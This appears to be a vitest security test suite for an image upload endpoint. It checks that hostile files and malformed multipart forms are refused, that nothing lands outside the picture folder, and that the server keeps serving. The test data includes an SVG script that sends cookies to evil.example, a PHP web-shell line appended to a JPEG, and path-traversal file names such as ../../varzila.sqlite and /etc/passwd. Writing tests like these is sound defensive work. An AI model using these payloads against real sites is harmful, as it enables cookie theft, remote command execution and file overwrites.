// Hostile pictures through `upload`: whatever arrives, nothing but a re-encoded picture is
// stored, nothing lands outside the picture folder, and the server keeps serving.
import fs from 'node:fs'
import path from 'node:path'
import * as fc from 'fast-check'
import sharp from 'sharp'
import { describe, expect, it } from 'vitest'
import { API_KEY, build, type TestApp } from './helper.ts'
import { upload } from './estates-support.ts'
import { changes, describeChanges, snapshot } from './support/snapshot.ts'
import { filesUnder, solidPng, storedBytes, storedObjects } from './support/pictures.ts'
import { NASTY_TEXTS } from './support/hostile.ts'
import { jpeg } from './support/factory.ts'
import { first } from './support/lists.ts'

/**
 * The markup carries both an onload handler and a script element. It is sent once as an SVG and
 * once as photo.jpg with type image/jpeg, so a refusal of the second cannot rest on the name or
 * type the client gives.
 */
const SVG = `<?xml version="1.0"?>
<svg xmlns="http://www.w3.org/2000/svg" width="64" height="64" onload="alert(document.cookie)">
  <script>fetch('http://evil.example/?c=' + document.cookie)</script>
  <rect width="64" height="64" fill="red"/>
</svg>`

/** The changes of a snapshot but the picture bytes a store in the database keeps (seen through the store instead). */
const withoutBytes = <T extends { table: string }>(diff: T[]) => diff.filter((c) => !c.table.startsWith('picture_blob'))

/** The data directory's whole tree, the database files aside. */
function disk(t: TestApp): string[] {
  // The prefix test also leaves out companions such as varzila.sqlite-wal, which SQLite can change
  // on its own. Paths are relative to the data directory, so a stored picture shows up as
  // pics/<name>.
  return filesUnder(t.config.dataDir).filter((f) => !f.startsWith('varzila.sqlite'))
}

/** Where a client's file name would lead if it were used as a path, from the picture folder or the data directory. */
function targets(t: TestApp, fileName: string): Record<string, boolean> {
  // Both folders are tried as a base because a climbing name ends elsewhere from each: with data
  // in /a/b/data, ../../x.jpg leads to /a/b/x.jpg from pics and to /a/x.jpg from the data
  // directory. An absolute name ignores the base, so /etc/passwd gives a single entry.
  const pics = path.join(t.config.dataDir, 'pics')
  const result: Record<string, boolean> = {}
  for (const base of [pics, t.config.dataDir]) {
    // Backslashes become slashes so that ..\..\x.jpg climbs on every platform, not only on
    // Windows.
    const target = path.resolve(base, fileName.replace(/\\/g, '/'))
    // The separator is part of the prefix, otherwise a sibling folder such as data2 would count as
    // inside data and be skipped.
    if (target.startsWith(t.config.dataDir + path.sep)) continue // seen by disk()
    // The answer is recorded rather than required to be false, since a target like /etc/passwd may
    // well exist already. Callers compare the record from before a request with the one after it.
    // existsSync answers false instead of throwing, even for a name with a NUL character.
    result[target] = fs.existsSync(target)
  }
  return result
}

/**
 * Makes a full round trip: a good picture must be accepted and then be readable under the name the
 * server answered with. It stores a picture itself, so call it only after the comparisons of
 * database and disk are done.
 */
async function stillServes(t: TestApp, token: string) {
  const ok = await upload(t, await jpeg(), { token })
  expect(ok.json().status).toBe('ok')
  const served = await t.app.inject({ method: 'GET', url: `/panel/resources/files/pics/${ok.json().name}` })
  expect(served.statusCode).toBe(200)
}

describe('hostile pictures', () => {
  // Each case holds a title, a function making the bytes, and what to override in the upload. The
  // functions run inside the test, so the large buffers are not built while the list is read. The
  // huge PNG claims 400 million pixels, and the padding of the oversized file is 10,485,761 bytes,
  // one more than 10 MiB even before the JPEG in front of it is counted.
  const cases: [string, () => Promise<Buffer> | Buffer, { fileName?: string; type?: string }][] = [
    ['a text file', () => Buffer.from('just some words, not a picture\n'.repeat(100)), { fileName: 'notes.txt', type: 'text/plain' }],
    ['a truncated JPEG', async () => (await jpeg({ width: 800, height: 600 })).subarray(0, 700), {}],
    ['a JPEG header followed by noise', async () => Buffer.concat([(await jpeg()).subarray(0, 20), Buffer.alloc(5000, 0x5a)]), {}],
    ['an SVG with a script', () => Buffer.from(SVG), { fileName: 'logo.svg', type: 'image/svg+xml' }],
    ['an SVG named and typed as a JPEG', () => Buffer.from(SVG), { fileName: 'photo.jpg', type: 'image/jpeg' }],
    ['an HTML page', () => Buffer.from('<!doctype html><script>alert(1)</script>'), { fileName: 'index.html', type: 'text/html' }],
    ['a 20,000 by 20,000 pixel PNG', () => solidPng(20_000, 20_000), { fileName: 'huge.png', type: 'image/png' }],
    ['a file over 10 MB', async () => Buffer.concat([await jpeg(), Buffer.alloc(10 * 1024 * 1024 + 1)]), {}],
    ['a text file named ../../varzila.sqlite', () => Buffer.from('not a database'), { fileName: '../../varzila.sqlite' }],
    [
      'a truncated picture named ../../../pics/x.jpg',
      async () => (await jpeg({ width: 300, height: 300 })).subarray(0, 200),
      { fileName: '../../../pics/x.jpg' },
    ],
  ]

  it.each(cases)('%s: refused, nothing stored, the server serves on', async (_name, content, options) => {
    const t = await build()
    const user = await t.signIn()
    const data = await content()
    // The baselines come after the sign-in, so the rows that the sign-in writes do not count as
    // changes made by the upload.
    const before = await snapshot(t.app.db)
    const files = disk(t)
    // The clock starts once the content is ready, so the five seconds cover the server's answer
    // and not the making of the test data.
    const started = Date.now()
    const res = await upload(t, data, { token: user.token, ...options })
    expect(Date.now() - started).toBeLessThan(5000)
    expect(res.statusCode).toBe(200)
    // A refusal is a 200 whose body is exactly this object. A body with an added reason or name
    // would fail here.
    expect(res.json()).toEqual({ status: 'error' })
    // An empty description means no row differs. That includes upload_log, which gains a row for
    // an accepted upload, so a refused one must not be logged there either.
    expect(describeChanges(await changes(t.app.db, before, await snapshot(t.app.db)))).toBe('')
    expect(disk(t)).toEqual(files)
    await stillServes(t, user.token)
  })

  it('a real picture under a name with ../ is stored under a name of its own, inside the picture folder only', async () => {
    const t = await build()
    const user = await t.signIn()
    const outsidePictures = () => disk(t).filter((f) => !f.startsWith('pics/'))
    const files = outsidePictures()
    const res = await upload(t, await jpeg(), { token: user.token, fileName: '../../../../tmp/owned.jpg' })
    const name = res.json().name
    expect(name).toMatch(/^[0-9a-f]{32}\.jpg$/)
    expect(outsidePictures()).toEqual(files)
    // The store's objects (the picture folder's files when it is the folder) are the picture and its thumbnails alone.
    expect(await storedObjects(t)).toEqual([name, name.replace('.jpg', '.thumb.jpg'), name.replace('.jpg', '.thumb.webp')].sort())
    expect(fs.existsSync('/tmp/owned.jpg')).toBe(false)
  })

  it('a JPEG with a script appended is stored re-encoded, without the script', async () => {
    const t = await build()
    const user = await t.signIn()
    const polyglot = Buffer.concat([
      await jpeg({ width: 120, height: 90 }),
      Buffer.from('<script>alert(1)</script><?php system($_GET[1]); ?>'),
    ])
    const res = await upload(t, polyglot, { token: user.token, type: 'text/html' })
    expect(res.json().status).toBe('ok')
    const name = String(res.json().name)
    for (const [file, format] of [
      [name, 'jpeg'],
      [name.replace('.jpg', '.thumb.jpg'), 'jpeg'],
      [name.replace('.jpg', '.thumb.webp'), 'webp'],
    ]) {
      const stored = await storedBytes(t, String(file))
      expect(stored.includes(Buffer.from('<script>'))).toBe(false)
      expect(stored.includes(Buffer.from('<?php'))).toBe(false)
      expect((await sharp(stored).metadata()).format).toBe(format)
    }
  })

  it('odd multipart forms: no 5xx, at most one picture, nothing stored on refusal', async () => {
    const t = await build()
    const user = await t.signIn()
    const picture = await jpeg()
    const form = (build: (f: FormData) => void) => {
      const f = new FormData()
      build(f)
      return f
    }
    const blob = (b: Buffer | string, type = 'image/jpeg') => new Blob([b], { type })
    const forms: [string, FormData, 'ok' | 'refused'][] = [
      [
        'two pictures',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
          f.append('file', blob(picture), 'a.jpg')
          f.append('file', blob(picture), 'b.jpg')
        }),
        'refused',
      ],
      [
        'the picture under another name',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
          f.append('photo', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
      // The file is not read before the key and the user are known.
      [
        'the picture before the key',
        form((f) => {
          f.append('file', blob(picture), 'a.jpg')
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
        }),
        'refused',
      ],
      [
        'no picture',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
        }),
        'refused',
      ],
      [
        'the key twice, the second wrong',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('LiveForOurselves', 'x'.repeat(30))
          f.append('user_id', user.token)
          f.append('file', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
      [
        'the key as a file',
        form((f) => {
          f.append('LiveForOurselves', blob(API_KEY, 'text/plain'), 'key.txt')
          f.append('user_id', user.token)
          f.append('file', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
      [
        'the token as a file',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', blob(user.token, 'text/plain'), 't.txt')
          f.append('file', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
      [
        'an unknown field over the size limit (cut, and of no use)',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
          f.append('pad', 'x'.repeat(5000))
          f.append('file', blob(picture), 'a.jpg')
        }),
        'ok',
      ],
      [
        'the key padded over the size limit',
        form((f) => {
          f.append('LiveForOurselves', API_KEY + ' '.repeat(5000))
          f.append('user_id', user.token)
          f.append('file', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
      [
        'too many fields',
        form((f) => {
          f.append('LiveForOurselves', API_KEY)
          f.append('user_id', user.token)
          for (let i = 0; i < 30; i++) f.append(`f${i}`, 'x')
          f.append('file', blob(picture), 'a.jpg')
        }),
        'refused',
      ],
    ]
    for (const [name, payload, want] of forms) {
      const before = await snapshot(t.app.db)
      const files = disk(t)
      const res = await t.app.inject({ method: 'POST', url: '/panel/upload', payload })
      const what = `${name}: ${res.statusCode} ${res.body}`
      expect(res.statusCode, what).toBeLessThan(500)
      const diff = await changes(t.app.db, before, await snapshot(t.app.db))
      const accepted = res.statusCode === 200 && res.json().status === 'ok'
      if (want === 'ok') {
        expect(accepted, what).toBe(true)
        expect(
          withoutBytes(diff).map((c) => [c.table, c.added.length]),
          what,
        ).toEqual([
          ['pictures', 1],
          ['upload_log', 1],
        ])
      } else {
        expect(accepted, what).toBe(false)
        expect(describeChanges(diff), what).toBe('')
        expect(disk(t), what).toEqual(files)
      }
    }
    await stillServes(t, user.token)
  })

  it('fuzzed upload fields and contents: no 5xx; a refusal stores nothing; an acceptance stores one picture of the user', async () => {
    const t = await build()
    const user = await t.signIn()
    const picture = await jpeg({ width: 32, height: 32 })
    const text = fc.oneof(fc.constantFrom(...NASTY_TEXTS), fc.string({ unit: 'binary', maxLength: 40 }))
    const content = fc.oneof(
      fc.uint8Array({ maxLength: 3000 }).map((b) => Buffer.from(b)),
      fc.uint8Array({ maxLength: 500 }).map((b) => Buffer.concat([picture.subarray(0, 200), Buffer.from(b)])),
      fc.integer({ min: 0, max: picture.length }).map((n) => picture.subarray(0, n)),
      fc.constant(picture),
    )
    const field = fc.record({
      name: fc.oneof(fc.constantFrom('LiveForOurselves', 'user_id', 'file', 'item_id'), text),
      value: fc.oneof(fc.constantFrom(API_KEY, user.token), text),
    })
    const request = fc.record({
      key: fc.oneof(fc.constant(API_KEY), fc.constant(undefined), text),
      token: fc.oneof(fc.constant(user.token), fc.constant(undefined), text),
      extra: fc.array(field, { maxLength: 4 }),
      content,
      fileName: fc.oneof(fc.constantFrom('photo.jpg', '../../x.jpg', '..\\..\\x.jpg', '/etc/passwd', '\u202egpj.exe', ''), text),
      type: fc.constantFrom('image/jpeg', 'image/png', 'text/html', 'application/octet-stream', 'image/svg+xml'),
    })
    await fc.assert(
      fc.asyncProperty(request, async (r) => {
        const f = new FormData()
        if (r.key !== undefined) f.append('LiveForOurselves', r.key)
        if (r.token !== undefined) f.append('user_id', r.token)
        for (const x of r.extra) f.append(x.name, x.value)
        f.append('file', new Blob([r.content], { type: r.type }), r.fileName)
        const before = await snapshot(t.app.db)
        const files = disk(t)
        const outside = targets(t, r.fileName)
        const res = await t.app.inject({ method: 'POST', url: '/panel/upload', payload: f })
        expect(targets(t, r.fileName)).toEqual(outside)
        const what = `${res.statusCode} ${res.body.slice(0, 200)}`
        expect(res.statusCode, what).toBeLessThan(500)
        const diff = await changes(t.app.db, before, await snapshot(t.app.db))
        if (res.statusCode === 200 && res.json().status === 'ok') {
          const model = withoutBytes(diff)
          expect(model.map((c) => [c.table, c.added.length, c.removed.length, c.changed.length])).toEqual([
            ['pictures', 1, 0, 0],
            ['upload_log', 1, 0, 0],
          ])
          const added = first(first(model).added)
          expect(Number(added.user_id)).toBe(user.id)
          const name = String(added.name)
          expect((await storedObjects(t)).filter((n) => n.startsWith(name.slice(0, 32)))).toEqual(
            [name, name.replace('.jpg', '.thumb.jpg'), name.replace('.jpg', '.thumb.webp')].sort(),
          )
        } else {
          expect(describeChanges(diff), what).toBe('')
          expect(disk(t), what).toEqual(files)
        }
      }),
      { numRuns: 40, seed: 11_2025, endOnFailure: true },
    )
    await stillServes(t, user.token)
  })
})
